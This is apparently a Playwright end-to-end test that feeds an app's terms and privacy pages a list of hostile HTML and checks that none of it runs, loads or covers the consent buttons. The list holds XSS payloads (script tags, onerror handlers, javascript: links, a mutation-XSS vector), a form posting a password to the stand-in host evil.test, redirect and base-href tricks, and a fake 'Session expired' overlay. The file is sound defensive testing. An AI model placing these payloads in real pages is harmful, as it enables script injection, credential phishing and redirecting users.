/*
 * Serves a legal text full of active and covering markup through the demo API, walks the
 * first-start consent flow with it and checks that the markup had no effect. The faults and
 * listeners are set before the app opens, because a request or dialog during loading would
 * otherwise go unrecorded. The page-side flag `__ran`, the list of outside requests and the list
 * of dialogs gather evidence along the way. They are read after the last click, so that late
 * effects count as well.
 */
import type { Page } from '@playwright/test'
import { expect, refuseOutsideRequests, test, type DemoApiControl } from './fixtures'

/** Every way a legal text could run script, reach an outside host or cover the consent buttons. */
const HOSTILE_LEGAL = [
  '<h2 id="heading">Terms</h2><p>Read carefully.</p>',
  '<script>window.__ran = "script"</script>',
  '<img src="https://evil.test/pixel.png" onerror="window.__ran = \'onerror\'">',
  '<img src="http://evil.test/cleartext.png">',
  '<img src="x" onerror="window.__ran = \'relative\'">',
  '<a id="js" href="javascript:window.__ran=\'link\'">tap</a>',
  '<svg><image href="https://evil.test/svg.png"/><filter id="f"><feImage href="https://evil.test/filter.png"/></filter><rect filter="url(#f)" width="20" height="20"/></svg>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><h1>Session expired. Sign in again</h1></div>',
  '<div class="ion-page consent-dialog" style="position:absolute;top:0;left:0;width:100vw;height:100vh">cover</div>',
  '<style>*{pointer-events:none!important} button{display:none!important}</style>',
  '<link rel="stylesheet" href="https://evil.test/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
  '<base href="https://evil.test/">',
  '<form action="https://evil.test/steal"><input name="password"><button>Sign in</button></form>',
  '<iframe src="https://evil.test/frame" srcdoc="<script>parent.__ran=1</script>"></iframe>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<p style="background:url(https://evil.test/bg.png)">x</p>',
].join('')

async function serveLegal(api: DemoApiControl, content: string) {
  const body = (data: unknown) => JSON.stringify({ success: true, message: '', data })
  await api.fault('/api/config/en-gb/terms-and-conditions', {
    status: 200,
    body: body({ content, updatedAt: '2024-05-03T00:00:00Z' }),
  })
  // Read before the fault is set, so the spread holds the policy as the API gave it. Its other
  // fields keep their values and only the content is replaced.
  const policy = await api.get<Record<string, unknown>>('/api/config/en-gb/privacy-policy')
  await api.fault('/api/config/en-gb/privacy-policy', { status: 200, body: body({ ...policy, content }) })
}

/** The button is the element hit at its own centre, so nothing lies over it. */
async function expectReachable(page: Page, testId: string) {
  const button = page.getByTestId(testId)
  await expect(button).toBeVisible()
  // elementFromPoint takes viewport coordinates, as getBoundingClientRect gives them, and returns
  // null outside the viewport, so a button scrolled out of view fails too. A button at left 100
  // with width 200 is probed at x = 200. A hit on a child of the button counts as the button.
  const hit = await button.evaluate((el) => {
    const box = el.getBoundingClientRect()
    const top = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
    return top !== null && (el === top || el.contains(top))
  })
  expect(hit, `${testId} is covered`).toBe(true)
}

test('legal pages with hostile content run nothing, fetch nothing outside and leave the consent buttons reachable', async ({
  page,
  api,
  openApp,
}) => {
  await serveLegal(api, HOSTILE_LEGAL)
  const outside = await refuseOutsideRequests(page)
  const dialogs: string[] = []
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    // With a listener registered, Playwright leaves the dialog open until it is handled, and the
    // page would hang.
    void dialog.dismiss()
  })
  await openApp(page, { firstStart: true })
  const appOrigin = new URL(page.url()).origin
  await page.getByTestId('welcome-next').click()

  const content = page.getByTestId('legal-content')
  // These waits prove that the text was drawn; on an empty page the checks for absence below would
  // pass.
  await expect(content.getByRole('heading', { name: 'Terms' })).toBeVisible()
  await expect(content).toContainText('Session expired. Sign in again')
  // Everything that tried to cover the page is drawn inside the content's own box.
  const [box, covers] = await Promise.all([
    content.boundingBox(),
    content.locator('div').evaluateAll((divs) => divs.map((d) => getComputedStyle(d).position)),
  ])
  // The computed position is read, so one set through a class counts like one set inline.
  expect(covers.every((position) => position === 'static')).toBe(true)
  expect(box?.y ?? 0).toBeGreaterThan(0)
  await expect(content.locator('form, input, button, iframe, img, style, image, feImage')).toHaveCount(0)

  // A javascript: address runs on a tap, not on drawing, so the link has to be clicked.
  await page.getByTestId('legal-content').locator('a').first().click()
  await expectReachable(page, 'terms-continue')
  await page.getByTestId('terms-continue').click()
  await expect(page.getByTestId('privacy-page')).toBeVisible()
  await expectReachable(page, 'privacy-allow')
  await expectReachable(page, 'privacy-deny')
  await page.getByTestId('privacy-allow').click()
  await expect(page.getByTestId('main-layout')).toBeVisible()

  expect(await page.evaluate(() => (window as unknown as { __ran?: unknown }).__ran)).toBeUndefined()
  expect(dialogs).toEqual([])
  expect(outside).toEqual([])
  expect(new URL(page.url()).origin).toBe(appOrigin)
})
